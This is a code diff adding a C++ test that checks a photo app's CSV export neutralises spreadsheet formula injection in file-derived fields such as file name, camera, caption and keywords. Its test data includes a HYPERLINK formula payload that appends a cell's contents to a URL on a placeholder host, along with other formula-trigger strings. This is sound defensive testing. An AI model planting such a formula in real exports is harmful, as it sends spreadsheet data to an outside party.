@@ -166,6 +166,66 @@ TEST(CSVList, ColumnValues) {
     EXPECT_EQ(w[14], "best of burst");
 }
 
+// Text from files that a spreadsheet would run as a formula is written as
+// text; the numbers Kelvo formats itself stay numbers, negative ones too.
+TEST(CSVList, FormulaLikeTextFromFilesIsWrittenAsText) {
+    const QString link = "=HYPERLINK(\"http://example.invalid/?\"&A1,\"open\")";
+    const struct {
+        QString in, cell;
+    } texts[] = {
+        {link, "'" + link}, {"+1+2", "'+1+2"}, {"-2+3", "'-2+3"}, {"@SUM(A1:A9)", "'@SUM(A1:A9)"}, {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},  {"a=1", "a=1"},    {" =1", " =1"},    {"'quoted", "'quoted"},          {"", ""},
+    };
+    // Each free-text column: where the row takes it from, and its index.
+    const struct {
+        const char* column;
+        int index;
+        void (*put)(CSVList::Row&, const QString&);
+    } columns[] = {
+        {"File", 0, [](CSVList::Row& r, const QString& t) { r.photo.name = t; }},
+        {"Folder", 1, [](CSVList::Row& r, const QString& t) { r.photo.folder = t; }},
+        {"Camera", 7, [](CSVList::Row& r, const QString& t) { r.meta->camera = t; }},
+        {"Lens", 8, [](CSVList::Row& r, const QString& t) { r.meta->lens = t; }},
+        {"Title", 15, [](CSVList::Row& r, const QString& t) { r.iptc->title = t; }},
+        {"Caption", 16, [](CSVList::Row& r, const QString& t) { r.iptc->caption = t; }},
+        {"Keywords", 17,
+         [](CSVList::Row& r, const QString& t) {
+             r.iptc->keywords = {t, "dog"};
+         }},
+    };
+    QList<CSVList::Row> rows;
+    struct Expected {
+        const char* column;
+        int index;
+        QString in, cell;
+    };
+    QList<Expected> expected;
+    for (const auto& column : columns) {
+        for (const auto& t : texts) {
+            CSVList::Row row{.photo = photo("IMG_3.JPG")};
+            row.meta = PhotoMeta{};
+            row.iptc = IPTCMeta{};
+            row.location = GeoPoint{-22.951916, -43.210487};
+            column.put(row, t.in);
+            rows << row;
+            expected << Expected{column.column, column.index, t.in, column.index == 17 ? t.cell + "; dog" : t.cell};
+        }
+    }
+    // A CSV reader sees the guarded cells, and the coordinates as the
+    // negative numbers they are.
+    const auto records = pythonParse(CSVList::text(rows));
+    ASSERT_TRUE(records) << "python3 is needed to read the list back";
+    ASSERT_EQ(records->size(), rows.size() + 1);
+    for (qsizetype i = 0; i < expected.size(); ++i) {
+        const QStringList& cells = records->at(i + 1);
+        const Expected& e = expected[i];
+        EXPECT_EQ(cells[e.index], e.cell) << e.column << " " << e.in.toStdString();
+        EXPECT_EQ(cells[18], "-22.951916") << e.column;
+        EXPECT_EQ(cells[19], "-43.210487") << e.column;
+    }
+    EXPECT_EQ(CSVList::asText("-0.7"), "'-0.7");  // only text from files passes through it
+}
+
 TEST(CSVList, IsoDateCarriesTheLocalOffset) {
     const QDateTime when(QDate(2026, 6, 1), QTime(10, 5, 0, 250), QTimeZone::systemTimeZone());
     const QString text = CSVList::isoDate(when);
